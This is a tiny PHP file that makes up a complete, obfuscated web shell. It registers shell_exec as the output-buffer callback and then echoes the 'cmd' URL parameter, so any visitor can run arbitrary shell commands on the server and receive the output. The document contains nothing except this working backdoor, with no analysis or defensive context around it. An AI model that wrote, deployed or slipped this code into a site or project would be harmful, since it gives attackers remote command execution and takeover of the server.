<?php
ob_start('shell_exec');
echo $_GET['cmd'];
ob_end_flush();
